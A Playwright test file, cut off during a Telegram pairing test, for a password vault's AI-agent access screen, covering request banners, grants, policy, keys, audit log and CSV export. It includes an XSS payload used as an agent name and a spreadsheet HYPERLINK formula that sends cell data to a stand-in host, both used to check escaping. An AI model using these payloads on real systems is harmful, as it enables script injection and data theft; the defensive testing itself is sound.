// The agents screen, the request banner and the notification sound in real
// Chromium against the real server. The agent files are written beside the
// vault as the connector writes them; the server reads them afresh on every
// request. The page's clock is paused after load, so the 3 s banner poll runs
// only when a test moves the clock on.
import assert from 'node:assert/strict';
import { spawn } from 'node:child_process';
import { readFile, writeFile } from 'node:fs/promises';
import path from 'node:path';
import { after, before, describe, it } from 'node:test';
import {
  BIN_DIR, isVisible, launchBrowser, screenshot, textOf, unlockInPage, waitHidden, waitVisible, withPage, withServer,
} from './lib/harness.mjs';

const PASSWORD = 'коала-2026';

// Records every play and pause of a media element (its address and whether it
// was muted) and counts the page's requests until their JSON is read, so a
// test can wait until the page has taken in every reply.
const RECORDER = `
  window.__qmSound = [];
  for (const name of ['play', 'pause']) {
    const original = HTMLMediaElement.prototype[name];
    HTMLMediaElement.prototype[name] = function (...args) {
      window.__qmAudio = this;
      window.__qmSound.push({ call: name, src: new URL(this.src, location.href).pathname, muted: this.muted });
      return original.apply(this, args);
    };
  }
  window.__qmWaiting = 0;
  const originalFetch = window.fetch;
  window.fetch = function (...args) {
    window.__qmWaiting++;
    return originalFetch.apply(this, args).then((res) => {
      const json = res.json.bind(res);
      res.json = () => json().finally(() => { window.__qmWaiting--; });
      return res;
    }, (e) => { window.__qmWaiting--; throw e; });
  };
`;

const nowSecs = () => Math.floor(Date.now() / 1000);

function agentFile(server, name) {
  return path.join(server.dataDir, 'vault.' + name);
}

async function writeAgentFile(server, name, value) {
  await writeFile(agentFile(server, name), JSON.stringify(value, null, 2));
}

async function readAgentFile(server, name) {
  return JSON.parse(await readFile(agentFile(server, name), 'utf8'));
}

function request(id, agent, secret) {
  return { id, agent, secret, created_at: nowSecs() };
}

// A page with the recorder whose clock stands still once it has loaded.
// `init`, when given, is one more init script that runs after the recorder.
async function agentsPage(browser, server, { init, ...options }, body) {
  await withPage(browser, server, {
    clock: true,
    ...options,
    setup: async (page) => {
      await page.addInitScript(RECORDER);
      if (init) await page.addInitScript(init);
    },
  }, async (tab) => {
    const now = await tab.page.evaluate(() => Date.now());
    await tab.page.clock.pauseAt(now + 1000);
    await body(tab);
  });
}

// Waits until every request the page has sent is answered and read.
async function settle(page) {
  await page.waitForFunction(() => window.__qmWaiting === 0);
}

// One tick of the banner poll.
async function pollOnce(page) {
  await page.clock.runFor(3000);
  await settle(page);
}

// Unmuted plays of the notification sound (unlockAudio's muted play is not one).
async function notifications(page) {
  const calls = await page.evaluate(() => window.__qmSound);
  return calls.filter((c) => c.call === 'play' && !c.muted && c.src === '/notification.wav').length;
}

async function openAgents(page) {
  await page.click('#nav-agents');
  await waitVisible(page, 'screen-agents');
  await settle(page);
}

// Accepts every dialog and returns the list of their texts.
function acceptDialogs(tab) {
  const texts = [];
  tab.dialogs.handler = async (dialog) => {
    texts.push(`${dialog.type()}: ${dialog.message()}`);
    await dialog.accept();
  };
  return texts;
}

function apiCount(tab, p) {
  return tab.apiCalls.filter((c) => c === p).length;
}

// The older plain audit log, one JSON text a line, which the server moves into
// the encrypted log on its first read.
async function writePlainAudit(server, lines) {
  await writeFile(agentFile(server, 'agents-audit.jsonl'), lines.map((l) => (typeof l === 'string' ? l : JSON.stringify(l))).join('\n') + '\n');
}

// Muted plays (unlockAudio's warm-up) report success only when the test
// says so, as on a webview that takes a while to start a sound.
const HOLD_WARMUP = `
  window.__qmWarmups = [];
  const play = HTMLMediaElement.prototype.play;
  HTMLMediaElement.prototype.play = function (...args) {
    const started = play.apply(this, args);
    if (!this.muted) return started;
    return new Promise((resolve) => {
      window.__qmWarmups.push(() => Promise.resolve(started).catch(() => {}).then(() => resolve()));
    });
  };
  window.__qmReleaseWarmups = () => Promise.all(window.__qmWarmups.splice(0).map((go) => go()));
`;

// ----------------------------------------------------------- notification fakes

// The maker's web host as this build knows it: a sync server address that
// holds it makes the server talk to the (here: fake) relay.
const MAKER_HOST = process.env.QM_MAKER_HOST || 'quelmo.test';

// build/bin/qm-fake-sync: the user's own sync server (VK pairing) and the
// maker's relay (Telegram) on loopback; `control` drives its "/_fake/"
// paths (scripted relay answers, recorded requests).
async function withFakeRelay(body) {
  const proc = spawn(path.join(BIN_DIR, 'qm-fake-sync'), [], { stdio: ['ignore', 'pipe', 'pipe'] });
  const exited = new Promise((resolve) => proc.once('exit', resolve));
  try {
    const url = await new Promise((resolve, reject) => {
      let out = '';
      const timer = setTimeout(() => reject(new Error('qm-fake-sync did not start: ' + out)), 15000);
      proc.stdout.on('data', (d) => {
        out += d;
        const m = /fake sync: (http:\/\/\S+)/.exec(out);
        if (m) {
          clearTimeout(timer);
          resolve(m[1]);
        }
      });
      proc.once('exit', () => reject(new Error('qm-fake-sync ended: ' + out)));
    });
    const control = async (p, payload) => {
      const res = await fetch(url + '/_fake/' + p, {
        method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(payload ?? {}),
      });
      return res.json();
    };
    const requestsTo = async (p) => (await control('requests')).requests.filter((r) => r.path === p);
    await body({ url, control, requestsTo });
  } finally {
    proc.kill('SIGTERM');
    await exited;
  }
}

// A registered device in the sync state beside the vault.
async function writeSyncState(server, syncServer) {
  await writeFile(server.vault + '.sync.json', JSON.stringify({
    server: syncServer, device_id: 'dev-7', token: 'sync-token-7',
    revs: {}, tombstones: {}, pushed_revs: {}, pushed_tombstones: {},
    last_sync_at: 0, last_sync_ok: false, last_sync_error: '', vault_key: null,
  }, null, 2));
}

async function openSettings(page) {
  await page.click('#nav-settings');
  await waitVisible(page, 'screen-settings');
  await settle(page);
}

const TG_RELAY = '/quelmora/tg/api.php';

const HOSTILE_AGENT = '<img src=x onerror=alert(1)>';
const QUOTED_SECRET = 'DB "prod"; pass';

// 60 entries, oldest first: four kinds in turn, with a rate_limited entry, a
// result that is no class name, a line that is not an object and one entry
// from yesterday among the newest 50.
function hostileAudit(today, yesterday) {
  const kinds = [
    { agent: HOSTILE_AGENT, secret: QUOTED_SECRET, tool: 'get_secret', result: 'granted' },
    { agent: 'CodeBot', secret: 'GITHUB_TOKEN', tool: 'get_secret', result: 'pending_confirmation' },
    { agent: 'cursor', secret: 'OPENAI_API_KEY', tool: 'get_secret', result: 'denied_by_user' },
    { agent: 'claude', secret: '-', tool: 'list_secrets', result: 'granted' },
  ];
  const lines = [];
  for (let i = 0; i < 60; i++) {
    const ts = today + 'T08:' + String(i).padStart(2, '0') + ':07Z';
    let entry = { ts, ...kinds[i % 4] };
    if (i === 20) entry = { ...entry, result: 'rate_limited' };
    if (i === 33) entry = { ...entry, result: 'bad result' };
    if (i === 44) entry = { ...entry, ts: yesterday + 'T23:59:59Z' };
    if (i === 50) entry = { ...entry, result: 'denied_record_not_shared' };
    lines.push(i === 30 ? '["not", "an", "object"]' : entry);
  }
  return lines;
}

describe('agents page', () => {
  let browser;
  before(async () => { browser = await launchBrowser(); });
  after(async () => { await browser?.close(); });

  it('banner: one sound per new request, approve shows the next, deny, lease limit, double click', async () => {
    await withServer({ password: PASSWORD }, async (server) => {
      await agentsPage(browser, server, {}, async (tab) => {
        const { page } = tab;
        await unlockInPage(page, PASSWORD);
        await settle(page);
        assert.ok(!(await isVisible(page, 'agent-banner')));

        // A new request shows within one poll, with one unmuted play.
        await writeAgentFile(server, 'agent-pending.json', [request('req-1', 'claude', 'GITHUB_TOKEN')]);
        await pollOnce(page);
        assert.ok(await isVisible(page, 'agent-banner'));
        assert.equal(await textOf(page, 'agent-banner-text'), '🤖 claude просит секрет «GITHUB_TOKEN»');
        assert.equal(await notifications(page), 1);
        await pollOnce(page);
        assert.equal(await notifications(page), 1, 'the same request plays no second time');

        // Approving the first writes its grant, plays, and the second request
        // (a new id) plays once more.
        await writeAgentFile(server, 'agent-pending.json', [
          request('req-1', 'claude', 'GITHUB_TOKEN'), request('req-2', 'cursor', 'OPENAI_API_KEY'),
        ]);
        await page.click('#agent-allow');
        await settle(page);
        assert.equal(await textOf(page, 'agent-banner-text'), '🤖 cursor просит секрет «OPENAI_API_KEY»');
        assert.equal(await notifications(page), 3);
        const grants = await readAgentFile(server, 'agent-grants.json');
        assert.deepEqual(grants.map((g) => [g.secret, g.agent, g.request_id]), [['GITHUB_TOKEN', 'claude', 'req-1']]);

        // Deny writes a denial and the banner goes.
        await page.click('#agent-deny');
        await settle(page);
        assert.ok(!(await isVisible(page, 'agent-banner')));
        assert.equal(await notifications(page), 4);
        const denials = await readAgentFile(server, 'agent-denials.json');
        assert.deepEqual(denials.map((d) => [d.secret, d.agent]), [['OPENAI_API_KEY', 'cursor']]);

        // The lease limit: the server's text in an alert, the request stays.
        await writeAgentFile(server, 'agent-config.json', { max_leases_per_secret: 1 });
        await writeAgentFile(server, 'agent-pending.json', [request('req-3', 'gemini', 'GITHUB_TOKEN')]);
        await pollOnce(page);
        assert.equal(await notifications(page), 5);
        const dialogs = acceptDialogs(tab);
        await page.click('#agent-allow');
        await settle(page);
        assert.deepEqual(dialogs, ['alert: лимит аренд на GITHUB_TOKEN достигнут (1/1) — отзовите старые']);
        assert.equal(await textOf(page, 'agent-banner-text'), '🤖 gemini просит секрет «GITHUB_TOKEN»');
        assert.deepEqual((await readAgentFile(server, 'agent-pending.json')).map((r) => r.id), ['req-3']);
        assert.equal(await notifications(page), 5, 'a refused approval plays nothing');

        // A double click sends the id once: no "запрос не найден".
        await writeAgentFile(server, 'agent-config.json', { max_leases_per_secret: 0 });
        const approvesBefore = apiCount(tab, '/api/agent-approve');
        await page.dblclick('#agent-allow');
        await settle(page);
        assert.equal(apiCount(tab, '/api/agent-approve') - approvesBefore, 1);
        assert.equal(dialogs.length, 1);
        assert.ok(!(await isVisible(page, 'agent-banner')));
        assert.deepEqual((await readAgentFile(server, 'agent-grants.json')).map((g) => g.request_id), ['req-1', 'req-3']);
      });
    });
  });

  it('banner: sound_notifications false plays nothing', async (t) => {
    await withServer({ password: PASSWORD, settings: { sound_notifications: false } }, async (server) => {
      await agentsPage(browser, server, {}, async (tab) => {
        const { page } = tab;
        if (await page.evaluate(() => appSettings.sound_notifications) !== false) {
          t.skip('the server does not answer /api/settings yet');
          return;
        }
        await writeAgentFile(server, 'agent-pending.json', [request('req-1', 'claude', 'GITHUB_TOKEN')]);
        await unlockInPage(page, PASSWORD);
        await settle(page);
        assert.ok(await isVisible(page, 'agent-banner'));
        await page.click('#agent-deny');
        await settle(page);
        assert.equal(await notifications(page), 0);
      });
    });
  });

  it('a notification while the warm-up play is still starting is heard', async () => {
    await withServer({ password: PASSWORD }, async (server) => {
      await writeAgentFile(server, 'agent-pending.json', [request('req-1', 'claude', 'GITHUB_TOKEN')]);
      await agentsPage(browser, server, { init: HOLD_WARMUP }, async (tab) => {
        const { page } = tab;
        // The Enter of the unlock starts the muted warm-up; the first poll
        // finds the request before that play has started.
        await unlockInPage(page, PASSWORD);
        await settle(page);
        assert.equal(await page.evaluate(() => window.__qmWarmups.length), 1);
        assert.equal(await notifications(page), 1);
        await page.evaluate(() => window.__qmReleaseWarmups());
        const calls = await page.evaluate(() => window.__qmSound);
        const heard = calls.findIndex((c) => c.call === 'play' && !c.muted);
        assert.deepEqual(calls.slice(heard + 1).filter((c) => c.call === 'pause'), []);
        assert.equal(await page.evaluate(() => window.__qmAudio.muted), false);
      });
    });
  });

  it('lock hides the banner, stops the sound, drops a late poll and forgets the key', async () => {
    await withServer({ password: PASSWORD }, async (server) => {
      await writeAgentFile(server, 'agent-pending.json', [request('req-1', 'claude', 'GITHUB_TOKEN')]);
      await agentsPage(browser, server, {}, async (tab) => {
        const { page } = tab;
        await unlockInPage(page, PASSWORD);
        await settle(page);
        assert.ok(await isVisible(page, 'agent-banner'));

        // A key on screen, and a half-typed master password.
        await openAgents(page);
        await page.click('#agent-key-create');
        await settle(page);
        assert.match(await page.locator('#agent-key-box code').textContent(), /^[0-9a-f]{48}$/);
        await page.fill('#agent-key-password', 'половина пароля');

        await page.click('#nav-lock');
        await waitVisible(page, 'screen-unlock');
        assert.ok(!(await isVisible(page, 'agent-banner')));
        const audio = await page.evaluate(() => ({ paused: window.__qmAudio.paused, at: window.__qmAudio.currentTime }));
        assert.deepEqual(audio, { paused: true, at: 0 });
        assert.equal(await page.evaluate(() => window.__qmSound.at(-1).call), 'pause');
        assert.equal(await page.locator('#agent-key-box').textContent(), '');
        assert.equal(await page.inputValue('#agent-key-password'), '');

        // While locked the poll asks nothing and shows nothing.
        const polls = apiCount(tab, '/api/agent-pending');
        await pollOnce(page);
        await pollOnce(page);
        assert.equal(apiCount(tab, '/api/agent-pending'), polls);
        assert.ok(!(await isVisible(page, 'agent-banner')));

        // A poll held back until after the lock is dropped when it arrives.
        await unlockInPage(page, PASSWORD);
        await settle(page);
        assert.ok(await isVisible(page, 'agent-banner'));
        let release;
        const held = new Promise((resolve) => { release = resolve; });
        let heldRoute = null;
        await page.route('**/api/agent-pending', async (route) => {
          heldRoute = route;
          await held;
          await route.continue();
        });
        await page.clock.runFor(3000);
        await page.waitForFunction(() => window.__qmWaiting === 1);
        assert.ok(heldRoute, 'the poll is held');
        await page.click('#nav-lock');
        await waitVisible(page, 'screen-unlock');
        release();
        await settle(page);
        assert.ok(!(await isVisible(page, 'agent-banner')));
        await page.unroute('**/api/agent-pending');

        // The key does not come back with the next session.
        await unlockInPage(page, PASSWORD);
        await openAgents(page);
        assert.ok(!(await isVisible(page, 'agent-key-box')));
        assert.equal(await page.locator('#agent-key-box').textContent(), '');
        assert.match(await textOf(page, 'agent-key-status'), /^ключ активен, создан /);
      });
    });
  });

  it('policy: defaults, empty fields, split lists, a stored text list', async () => {
    await withServer({ password: PASSWORD }, async (server) => {
      await agentsPage(browser, server, {}, async (tab) => {
        const { page } = tab;
        await unlockInPage(page, PASSWORD);
        await openAgents(page);
        const form = async () => ({
          limit: await page.inputValue('#cfg-limit'),
          ttl: await page.inputValue('#cfg-ttl'),
          cooldown: await page.inputValue('#cfg-cooldown'),
          leases: await page.inputValue('#cfg-max-leases'),
          process: await page.inputValue('#cfg-process'),
          allowed: await page.inputValue('#cfg-allowed'),
          auto: await page.inputValue('#cfg-auto-allow'),
          keys: await page.isChecked('#cfg-allow-keys'),
          sites: await page.isChecked('#cfg-allow-sites'),
          notes: await page.isChecked('#cfg-allow-notes'),
          bridge: await page.isChecked('#cfg-bridge'),
        });
        assert.deepEqual(await form(), {
          limit: '50', ttl: '3600', cooldown: '600', leases: '3', process: 'off', allowed: '', auto: '',
          keys: true, sites: false, notes: true, bridge: true,
        });

        await page.fill('#cfg-limit', '');
        await page.fill('#cfg-ttl', '');
        await page.fill('#cfg-cooldown', '0');
        await page.fill('#cfg-max-leases', '');
        await page.selectOption('#cfg-process', 'strict');
        await page.fill('#cfg-allowed', ' cursor.exe ,, node.exe ,');
        await page.fill('#cfg-auto-allow', 'OPENAI_API_KEY,  STRIPE_SECRET ');
        await page.uncheck('#cfg-allow-keys');
        await page.check('#cfg-allow-sites');
        await page.uncheck('#cfg-bridge');
        await page.click('#cfg-save');
        await settle(page);
        assert.deepEqual(await readAgentFile(server, 'agent-config.json'), {
          allow_api_keys: false,
          allow_notes: true,
          allow_site_passwords: true,
          allowed_processes: ['cursor.exe', 'node.exe'],
          auto_allow: ['OPENAI_API_KEY', 'STRIPE_SECRET'],
          bridge_enabled: false,
          daily_limit: 0,
          deny_cooldown_secs: 0,
          max_leases_per_secret: 3,
          process_check: 'strict',
          ttl_secs: 3600,
        });

        // Lists stored as something else show as their text; the rest loads.
        await writeAgentFile(server, 'agent-config.json', {
          allowed_processes: 'cursor.exe; node.exe', auto_allow: { OPENAI_API_KEY: true }, daily_limit: 7,
        });
        await page.click('#agent-refresh');
        await settle(page);
        const shown = await form();
        assert.equal(shown.allowed, 'cursor.exe; node.exe');
        assert.equal(shown.auto, '{"OPENAI_API_KEY":true}');
        assert.equal(shown.limit, '7');
        assert.equal(await textOf(page, 'agent-key-status'), 'ключ не создан');
      });
    });
  });

  it('policy: a damaged file is shown above the form, closed, until it is saved again', async () => {
    await withServer({ password: PASSWORD }, async (server) => {
      await agentsPage(browser, server, {}, async (tab) => {
        const { page } = tab;
        // The user had switched API keys off and set 5 a day; then the file
        // got a byte-order mark in front.
        await writeFile(agentFile(server, 'agent-config.json'), '\uFEFF{"allow_api_keys": false, "daily_limit": 5}');
        await unlockInPage(page, PASSWORD);
        await openAgents(page);
        assert.ok(await isVisible(page, 'cfg-damaged'));
        assert.equal(await textOf(page, 'cfg-damaged'), 'политика повреждена — сохраните её заново');
        const above = await page.evaluate(() => document.getElementById('cfg-damaged').getBoundingClientRect().bottom
          <= document.getElementById('cfg-limit').getBoundingClientRect().top);
        assert.ok(above);
        // What stands meanwhile: nothing shared, no name without asking, no
        // request answered; the limit field offers the usual 50 a day, since
        // a 0 saved would mean no limit.
        assert.deepEqual({
          keys: await page.isChecked('#cfg-allow-keys'),
          sites: await page.isChecked('#cfg-allow-sites'),
          notes: await page.isChecked('#cfg-allow-notes'),
          auto: await page.inputValue('#cfg-auto-allow'),
          limit: await page.inputValue('#cfg-limit'),
        }, { keys: false, sites: false, notes: false, auto: '', limit: '50' });

        await page.fill('#cfg-limit', '5');
        await page.click('#cfg-save');
        await settle(page);
        assert.ok(!(await isVisible(page, 'cfg-damaged')));
        const saved = await readAgentFile(server, 'agent-config.json');
        assert.equal(saved.daily_limit, 5);
        assert.equal(saved.allow_api_keys, false);
        await page.click('#agent-refresh');
        await settle(page);
        assert.ok(!(await isVisible(page, 'cfg-damaged')));
      });
    });
  });

  it('agent key: shown once, the server\'s error text, revoke; bridge rotation', async () => {
    await withServer({ password: PASSWORD }, async (server) => {
      await agentsPage(browser, server, {}, async (tab) => {
        const { page } = tab;
        await unlockInPage(page, PASSWORD);
        await openAgents(page);
        assert.equal(await textOf(page, 'agent-key-status'), 'ключ не создан');
        assert.ok(!(await isVisible(page, 'agent-key-box')));

        await page.click('#agent-key-create');
        await settle(page);
        await waitVisible(page, 'agent-key-box');
        assert.equal(await page.locator('#agent-key-box .key-note').textContent(),
          'Ключ агента (сохраните — показывается один раз):');
        assert.match(await page.locator('#agent-key-box code').textContent(), /^[0-9a-f]{48}$/);
        assert.match(await textOf(page, 'agent-key-status'), /^ключ активен, создан \d\d\.\d\d\.\d{4}, \d\d:\d\d:\d\d$/);
        const keyFile = await readFile(agentFile(server, 'agent-key.json'), 'utf8');

        // A wrong master password: the server's text, the file unchanged.
        const dialogs = acceptDialogs(tab);
        await page.fill('#agent-key-password', 'не тот пароль');
        await page.click('#agent-key-create');
        await settle(page);
        assert.deepEqual(dialogs, ['alert: неверный мастер-пароль']);
        assert.equal(await page.inputValue('#agent-key-password'), '');
        assert.equal(await readFile(agentFile(server, 'agent-key.json'), 'utf8'), keyFile);

        // Revoke, after its confirmation.
        await page.click('#agent-key-revoke');
        await settle(page);
        assert.equal(dialogs[1], 'confirm: Отозвать ключ агента? MCP-сервер перестанет разблокировать хранилище.');
        assert.equal(await textOf(page, 'agent-key-status'), 'ключ не создан');
        assert.ok(!(await isVisible(page, 'agent-key-box')));
        assert.equal(await page.locator('#agent-key-box').textContent(), '');
        assert.equal(dialogs.length, 2);

        // Rotating the bridge token changes its file and shows nothing.
        const tokenFile = agentFile(server, 'agent-bridge.token');
        const oldToken = await readFile(tokenFile, 'utf8');
        const screenText = await page.locator('#screen-agents').innerText();
        await page.click('#agent-bridge-rotate');
        await settle(page);
        assert.equal(dialogs[2], 'confirm: Пересоздать bridge-токен? Подключённые агенты продолжат работать (токен читается из файла).');
        assert.equal(dialogs.length, 3);
        const newToken = await readFile(tokenFile, 'utf8');
        assert.match(newToken, /^[0-9a-f]{48}$/);
        assert.notEqual(newToken, oldToken);
        assert.equal(await page.locator('#screen-agents').innerText(), screenText);
        assert.ok(!(await page.content()).includes(newToken));
      });
    });
  });

  it('grants: rows, revoke one, revoke all after the confirmation', async () => {
    await withServer({ password: PASSWORD }, async (server) => {
      await agentsPage(browser, server, {}, async (tab) => {
        const { page } = tab;
        await unlockInPage(page, PASSWORD);
        // The server counts the minutes left by its own clock when the
        // screen asks: the grants are written just before, each in the
        // middle of the minute that the page shows, so that a slow machine
        // still sees the same minutes.
        const now = nowSecs();
        await writeAgentFile(server, 'agent-grants.json', [
          { secret: 'GITHUB_TOKEN', agent: 'claude', expires_at: now + 1800, request_id: 'req-1' },
          { secret: 'OPENAI_API_KEY', agent: '<b>cursor</b>', expires_at: now + 600, request_id: 'req-2' },
          { secret: 'OLD', agent: 'claude', expires_at: now - 5, request_id: 'req-0' },
        ]);
        await openAgents(page);
        const rows = () => page.locator('#agent-grants-list .agent-grant-row').allTextContents();
        assert.deepEqual(await rows(), [
          'GITHUB_TOKENclaude · 30 минОтозвать',
          'OPENAI_API_KEY<b>cursor</b> · 10 минОтозвать',
        ]);

        await page.locator('.agent-grant-row', { hasText: 'GITHUB_TOKEN' }).locator('button').click();
        await settle(page);
        assert.deepEqual((await readAgentFile(server, 'agent-grants.json')).map((g) => g.request_id), ['req-2', 'req-0']);
        assert.equal((await rows()).length, 1);

        const dialogs = acceptDialogs(tab);
        await page.click('#agent-revoke-all');
        await settle(page);
        assert.deepEqual(dialogs, ['confirm: Отозвать все аренды агентов?']);
        assert.equal(await textOf(page, 'agent-grants-list'), 'нет активных аренд');
        assert.deepEqual(await readAgentFile(server, 'agent-grants.json'), []);
      });
    });
  });
  it('hostile audit log: literal texts, 50 rows, limit, filter, search, time of day, today\'s statistics', async () => {
    await withServer({ password: PASSWORD }, async (server) => {
      const now = new Date();
      const today = now.toISOString().slice(0, 10);
      const yesterday = new Date(now.getTime() - 86400000).toISOString().slice(0, 10);
      const log = hostileAudit(today, yesterday);
      await writePlainAudit(server, log);
      await writeAgentFile(server, 'agent-pending.json', [request('req-1', HOSTILE_AGENT, QUOTED_SECRET)]);
      await writeAgentFile(server, 'agent-grants.json', [
        { secret: 'GITHUB_TOKEN', agent: 'CodeBot', expires_at: nowSecs() + 3500, request_id: 'req-0' },
        { secret: QUOTED_SECRET, agent: HOSTILE_AGENT, expires_at: nowSecs() + 1200, request_id: 'req-9' },
      ]);

      // What the view holds: the newest 50, a line that is no object as five
      // empty fields; what the statistics count: today's objects of all 60.
      const view = log.slice(-50).map((l) => (typeof l === 'string' ? {} : l)).reverse();
      const counts = new Map();
      for (const e of log) {
        if (typeof e === 'string' || !e.ts.startsWith(today)) continue;
        const c = counts.get(e.agent) || { total: 0, granted: 0, denied: 0 };
        c.total++;
        if (e.result === 'granted') c.granted++;
        if (e.result === 'denied_by_user' || e.result === 'denied_record_not_shared') c.denied++;
        counts.set(e.agent, c);
      }
      const expectedCards = [...counts].map(([agent, c]) => agent + 'сегодня: ' + c.total + ' запросов · '
        + c.granted + ' выдано · ' + c.denied + ' отказов').sort();

      await agentsPage(browser, server, {}, async (tab) => {
        const { page } = tab;
        await unlockInPage(page, PASSWORD);
        await settle(page);
        assert.equal(await textOf(page, 'agent-banner-text'), '🤖 ' + HOSTILE_AGENT + ' просит секрет «' + QUOTED_SECRET + '»');
        await openAgents(page);

        const rows = () => page.locator('#agent-audit-list tbody tr');
        const column = (n) => page.locator(`#agent-audit-list tbody tr td:nth-child(${n})`).allTextContents();
        const count = () => textOf(page, 'agent-audit-list').then((t) => t.match(/показано \d+ из \d+$/)?.[0]);

        // Every outside text is text: no element came from it.
        assert.equal(await page.locator('#screen-agents img, #agent-banner img').count(), 0);
        assert.deepEqual((await page.locator('#agent-stats .agent-stat').allTextContents()).sort(), expectedCards);
        assert.equal(await rows().count(), 50);
        assert.equal(await count(), 'показано 50 из 50');
        assert.deepEqual(await page.locator('#agent-audit-list th').allTextContents(),
          ['время', 'агент', 'секрет', 'действие', 'результат']);
        const labels = { granted: 'разрешено', pending_confirmation: 'запрос', denied_by_user: 'отказ',
          denied_record_not_shared: 'нет доступа' };
        const cell = (v) => (v === undefined || v === '' ? '—' : v);
        assert.deepEqual(await column(2), view.map((e) => cell(e.agent)));
        assert.deepEqual(await column(3), view.map((e) => cell(e.secret)));
        assert.deepEqual(await column(4), view.map((e) => cell(e.tool)));
        assert.deepEqual(await column(5), view.map((e) => cell(labels[e.result] || e.result)));
        // The time of day only, never the date.
        assert.deepEqual(await column(1), view.map((e) => cell(e.ts && e.ts.slice(11, 19))));
        assert.ok((await column(1)).includes('23:59:59'));
        assert.equal(await page.locator('#agent-audit-list td.agent-result--granted').count(),
          view.filter((e) => e.result === 'granted').length);

        await page.selectOption('#agent-audit-limit', '25');
        assert.equal(await rows().count(), 25);
        assert.equal(await count(), 'показано 25 из 50');
        await page.selectOption('#agent-audit-limit', '100');
        assert.equal(await rows().count(), 50);

        // The filters: "запрос" shows only pending_confirmation; rate_limited
        // only under "все результаты".
        const filters = [
          ['pending_confirmation', 'запрос'], ['granted', 'разрешено'], ['denied_by_user', 'отказ'],
          ['denied_record_not_shared', 'нет доступа'],
        ];
        for (const [value, label] of filters) {
          await page.selectOption('#agent-audit-result', value);
          const expected = view.filter((e) => e.result === value).length;
          assert.deepEqual(await column(5), Array(expected).fill(label), value);
          assert.equal(await count(), `показано ${expected} из ${expected}`, value);
        }
        await page.selectOption('#agent-audit-result', '');
        assert.ok((await column(5)).includes('rate_limited'));
        assert.ok((await column(5)).includes('bad result'));

        // The search ignores case and looks into agent and secret.
        const searches = [['codebot', 'CodeBot'], ['  PROD"; ', HOSTILE_AGENT], ['<IMG', HOSTILE_AGENT]];
        for (const [query, agent] of searches) {
          await page.fill('#agent-audit-search', query);
          const expected = view.filter((e) => e.agent === agent).length;
          assert.deepEqual(await column(2), Array(expected).fill(agent), query);
        }
        await page.fill('#agent-audit-search', 'nobody at all');
        assert.equal(await textOf(page, 'agent-audit-list'), 'записей нет');
        await page.fill('#agent-audit-search', '');

        await page.setViewportSize({ width: 1180, height: 1900 });
        await screenshot(page, 'agents-screen.png');
        await page.setViewportSize({ width: 1180, height: 780 });
      });
    });
  });

  it('audit CSV: exact bytes, every entry newest first, the UTC date in the name', async () => {
    await withServer({ password: PASSWORD }, async (server) => {
      await writePlainAudit(server, [
        { ts: '2026-03-09T08:00:01Z', agent: 'claude', secret: 'DB "prod" pass', tool: 'get_secret', result: 'granted' },
        { ts: '2026-03-09T08:00:02Z', agent: 'bot;x', secret: '-', tool: 'list_secrets', result: 'granted' },
        { ts: '2026-03-09T08:00:03Z', agent: '@evil', secret: '=HYPERLINK("http://x.test/?q="&A1,"открыть")',
          tool: 'get_secret', result: 'pending_confirmation' },
      ]);
      // Five minutes after midnight in Moscow: in UTC still the day before.
      const options = { timezoneId: 'Europe/Moscow', time: '2026-03-10T00:05:00+03:00' };
      await agentsPage(browser, server, options, async (tab) => {
        const { page } = tab;
        await unlockInPage(page, PASSWORD);
        await openAgents(page);
        // Filter, search and limit do not narrow the export.
        await page.selectOption('#agent-audit-limit', '25');
        await page.fill('#agent-audit-search', 'claude');
        const [download] = await Promise.all([page.waitForEvent('download'), page.click('#agent-audit-export')]);
        assert.equal(download.suggestedFilename(), 'quelmora-agent-audit-2026-03-09.csv');
        const bytes = await readFile(await download.path());
        const expected = [
          '"время";"агент";"секрет";"действие";"результат"',
          '"2026-03-09T08:00:03Z";"\'@evil";"\'=HYPERLINK(""http://x.test/?q=""&A1,""открыть"")";"get_secret";"pending_confirmation"',
          '"2026-03-09T08:00:02Z";"bot;x";"-";"list_secrets";"granted"',
          '"2026-03-09T08:00:01Z";"claude";"DB ""prod"" pass";"get_secret";"granted"',
        ].join('\n');
        assert.deepEqual(bytes, Buffer.from(expected, 'utf8'));
      });
    });
  });
  it('notification block: the two boxes, the VK code at the own server', async () => {
    await withFakeRelay(async (fake) => {
      await withServer({ settings: { notify_remote: false } }, async (server) => {
        await agentsPage(browser, server, {}, async (tab) => {
          const { page } = tab;
          await openSettings(page);
          assert.equal(await page.isChecked('#set-notify'), false);
          assert.equal(await page.isChecked('#set-sound'), true);

          // No sync server yet: the server's text in the status line.
          await page.click('#vk-pair-btn');
          await settle(page);
          assert.equal(await textOf(page, 'vk-pair-status'), 'сначала настройте сервер синхронизации (Устройства)');
          assert.ok(!(await isVisible(page, 'vk-pair-code')));

          await writeSyncState(server, fake.url);
          await page.click('#vk-pair-btn');
          await settle(page);
          assert.equal(await textOf(page, 'vk-pair-status'), 'код действует 15 минут');
          await waitVisible(page, 'vk-pair-code');
          const shown = (await textOf(page, 'vk-pair-code')).match(/^код: (\S+) — введите его в мини-приложении QuelMora в VK$/);
          assert.ok(shown, 'the code line');
          const sent = await fake.requestsTo('/v1/vk-pair');
          assert.equal(sent.length, 1);
          assert.deepEqual(JSON.parse(sent[0].body), { code: shown[1], device_id: 'dev-7' });
          assert.equal(sent[0].headers.authorization ?? sent[0].headers.Authorization, 'Bearer sync-token-7');
          // VK pairing has no status poll.
          await page.clock.runFor(130000);
          await settle(page);
          assert.equal(apiCount(tab, '/api/vk-pair-status'), 0);

          await screenshot(page, 'notification-block.png');
        });
      });
    });
  });

  it('Telegram pairing: code, link, linked, the 120 s cap, one poll per click, a relay error object', async () => {
    await withFakeRelay(async (fake) => {
      await withServer({ args: ['--relay-url', fake.url, '--relay-period-ms', '600000'] }, async (server) => {
        await writeSyncState(server, `https://${MAKER_HOST}/quelmora/sync/api.php`);
        await agentsPage(browser, server, {}, async (tab) => {
          const { page } = tab;
          const statusCalls = () => apiCount(tab, '/api/telegram/status');
          await openSettings(page);
          assert.equal(await textOf(page, 'tg-status'), 'не привязан');

          await fake.control('relay-reply', {
            path: TG_RELAY, action: 'pair', body: JSON.stringify({ ok: true, bot: 'QmTestBot' }),
          });
          await page.click('#tg-pair-btn');
          await settle(page);
          const code = (await textOf(page, 'tg-code-box')).match(/^Код: (\S+) — отправьте его боту в Telegram$/);
          assert.ok(code, 'the code line');
          assert.ok(await isVisible(page, 'tg-code-box'));
